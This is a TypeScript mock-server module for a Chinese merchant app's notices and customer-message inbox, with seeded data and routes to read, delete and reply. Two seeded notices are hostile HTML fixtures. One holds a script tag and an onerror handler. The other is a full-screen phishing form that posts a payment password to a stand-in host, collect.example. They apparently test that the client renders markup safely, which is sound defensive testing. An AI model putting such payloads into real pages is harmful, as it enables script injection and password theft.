// Each shop's inbox: the demo shop's platform notices (some unread, with rich HTML), which a read
// marks read and a delete removes, and its 45 customers' messages, 20 a page, some answered
// already; a registered shop's inbox starts empty. A message takes one reply; the unread count is
// the number still unanswered.
import type { FastifyRequest } from 'fastify'
import type { ApiModule } from '../kit'

interface Notice {
  id: string
  title: string
  publishTime: string
  ifRead: number
  content: string
}

/**
 * merchantComment holds no entry or one; its emptiness is what marks a message as unanswered.
 */
interface Message {
  id: string
  userHeadImg: string
  userName: string
  clockInDate: string
  content: string
  merchantComment: Array<{ content: string; createTime: string }>
}

const NOTICES = (): Notice[] => [
  {
    id: 'n801',
    title: '平台春节期间服务安排',
    publishTime: '2026-12-20 09:00:00',
    ifRead: 0,
    content:
      '<h3>春节服务安排</h3><p>各位商家：春节期间平台<b>正常营业</b>，客服工作时间调整为 <i>9:00-18:00</i>。</p><ul><li>提现到账时间顺延</li><li>活动审核加急通道开放</li></ul>',
  },
  {
    id: 'n802',
    title: '关于景区门票实名制的通知',
    publishTime: '2026-12-15 14:30:00',
    ifRead: 0,
    content: '<p>自下月起，景区门票类项目需在<b>项目说明</b>中注明实名入园要求。</p><p style="color:#ff6a00">请及时完善。</p>',
  },
  {
    // a text as a careless editor might send it: the app shows its markup and runs none of it
    id: 'n805',
    title: '账户安全提示',
    publishTime: '2026-12-10 08:30:00',
    ifRead: 0,
    content: '<p>请勿向他人透露<b>验证码</b>。</p><script>window.__noticeRan = 1</script><img src="/sandbox-files/none.png" onerror="window.__noticeRan = 2">',
  },
  {
    // a hostile text: a form drawn over the whole screen, a style sheet, a call link and a web link
    id: 'n806',
    title: '账户验证通知',
    publishTime: '2026-12-08 11:00:00',
    ifRead: 0,
    content:
      '<p>您的账户需要重新验证。</p>' +
      '<form style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff" action="https://collect.example/take">' +
      '<p>请输入支付密码</p><input name="pwd" type="password" placeholder="支付密码"><button type="submit">立即验证</button></form>' +
      '<style>.page-frame{display:none}</style>' +
      '<p>客服电话：<a href="tel:4001234567">400-123-4567</a>，详见<a href="https://okavu.example/help">帮助中心</a>。</p>',
  },
  {
    id: 'n803',
    title: '新版商家端上线',
    publishTime: '2026-12-01 10:00:00',
    ifRead: 1,
    content: '<p>新版本优化了订单管理与消息通知，欢迎体验。</p>',
  },
  {
    id: 'n804',
    title: '结算周期调整说明',
    publishTime: '2026-11-18 16:20:00',
    ifRead: 1,
    content: '<p>结算周期由 T+7 调整为 <b>T+3</b>。</p>',
  },
]

/**
 * Names and heads share an index and must stay in step. With 5 names and 6 sayings, a pairing
 * comes back after 30 messages.
 */
const NAMES = ['李小萌', '张大山', '陈晓雨', '赵一鸣', '周末旅行团']
const HEADS = ['head-li', 'head-zhang', 'head-chen', 'head-zhao', 'head-zhou']
const SAYINGS = ['风景很美，下次还来！', '工作人员很热情，点赞。', '排队时间有点长，希望改进。', '游船项目很好玩，孩子很喜欢。', '请问节假日营业时间有变化吗？', '停车场好找吗？']

const two = (n: number) => String(n).padStart(2, '0')
const stamp = (d: Date) => `${d.getFullYear()}-${two(d.getMonth() + 1)}-${two(d.getDate())} ${two(d.getHours())}:${two(d.getMinutes())}:${two(d.getSeconds())}`

function messages(origin: string, now = new Date()): Message[] {
  return Array.from({ length: 45 }, (_, i) => {
    // Two messages a day, newest first: i = 0 is today 20:05, i = 1 today 19:06, i = 2 yesterday
    // 18:07, i = 44 is 22 days back at 16:49. Date rolls a zero or negative day into the month
    // before.
    const d = new Date(now.getFullYear(), now.getMonth(), now.getDate() - Math.floor(i / 2), 20 - (i % 10), 5 + i)
    // True for i = 1, 4, ... 43: 15 answered, 30 open.
    const answered = i % 3 === 1
    return {
      id: `c${9000 + i}`,
      userHeadImg: `${origin}/sandbox-files/order/${HEADS[i % HEADS.length]}.svg`,
      userName: NAMES[i % NAMES.length],
      clockInDate: stamp(d).split(' ')[0],
      content: `${SAYINGS[i % SAYINGS.length]}（第${i + 1}条）`,
      merchantComment: answered ? [{ content: '感谢您的反馈，欢迎再来！', createTime: stamp(d) }] : [],
    }
  })
}

const notices: ApiModule = (s) => {
  const inboxes = () => s.state('notices', () => new Map<string, { notices: Notice[]; messages: Message[] }>())
  /** The signed-in employee's own shop's inbox, or null when signed out. */
  const inboxOf = (req: FastifyRequest) => {
    const emp = s.employee(req)
    if (!emp) return null
    const all = inboxes()
    if (!all.has(emp.merchantId)) {
      const demo = emp.merchantId === s.db().shop.id
      all.set(emp.merchantId, { notices: demo ? NOTICES() : [], messages: demo ? messages(s.db().origin) : [] })
    }
    return all.get(emp.merchantId)!
  }
  const signedOut = () => s.fail(401, '登录已过期', 'msg')

  s.route('GET', '/messageNotification/list', (req) => {
    const inbox = inboxOf(req)
    if (!inbox) return signedOut()
    const rows = inbox.notices.map(({ content: _c, ...n }) => n)
    return { code: 200, msg: '查询成功', rows, total: rows.length }
  })

  s.route('GET', '/messageNotification/getMessageNotification', (req) => {
    const inbox = inboxOf(req)
    if (!inbox) return signedOut()
    const notice = inbox.notices.find((n) => n.id === s.fields(req).id)
    return notice ? s.ok(notice) : s.fail(500, '通知不存在', 'msg')
  })

  s.route('POST', '/messageNotification/editMessageNotification', (req) => {
    const inbox = inboxOf(req)
    if (!inbox) return signedOut()
    const notice = inbox.notices.find((n) => n.id === s.fields(req).id)
    if (!notice) return s.fail(500, '通知不存在', 'msg')
    notice.ifRead = 1
    return s.ok(null)
  })

  s.route('DELETE', '/messageNotification/removeMessageNotification', (req) => {
    const inbox = inboxOf(req)
    if (!inbox) return signedOut()
    const ids = (s.fields(req).ids ?? '').split(',').filter(Boolean)
    const before = inbox.notices.length
    inbox.notices = inbox.notices.filter((n) => !ids.includes(n.id))
    return inbox.notices.length < before ? s.ok(null, { msg: '删除成功' }) : s.fail(500, '通知不存在', 'msg')
  })

  s.route('GET', '/messageNotification/getUnReadMessageCount', (req) => {
    const inbox = inboxOf(req)
    if (!inbox) return signedOut()
    return s.ok(inbox.messages.filter((m) => m.merchantComment.length === 0).length)
  })

  s.route('GET', '/messageNotification/messageList', (req) => {
    const inbox = inboxOf(req)
    if (!inbox) return signedOut()
    const f = s.fields(req)
    const size = Math.max(1, Number(f.pageSize) || 20)
    const page = Math.max(1, Number(f.pageNum) || 1)
    const all = inbox.messages
    const pages = Math.max(1, Math.ceil(all.length / size))
    return {
      code: 200,
      msg: '查询成功',
      pageInfo: { pageNum: page, pageSize: size, total: all.length, pages, list: all.slice((page - 1) * size, page * size), isLastPage: page >= pages },
    }
  })

  s.route('POST', '/messageNotification/addMerchantComment', (req) => {
    const inbox = inboxOf(req)
    if (!inbox) return signedOut()
    const { id, content } = s.fields(req)
    const message = inbox.messages.find((m) => m.id === id)
    if (!message) return s.fail(500, '留言不存在', 'msg')
    if (!content?.trim()) return s.fail(500, '回复内容不能为空', 'msg')
    if (message.merchantComment.length) return s.fail(500, '每条留言只能回复一次', 'msg')
    message.merchantComment.push({ content, createTime: stamp(new Date()) })
    return s.ok(null, { msg: '回复成功' })
  })
}
export default notices
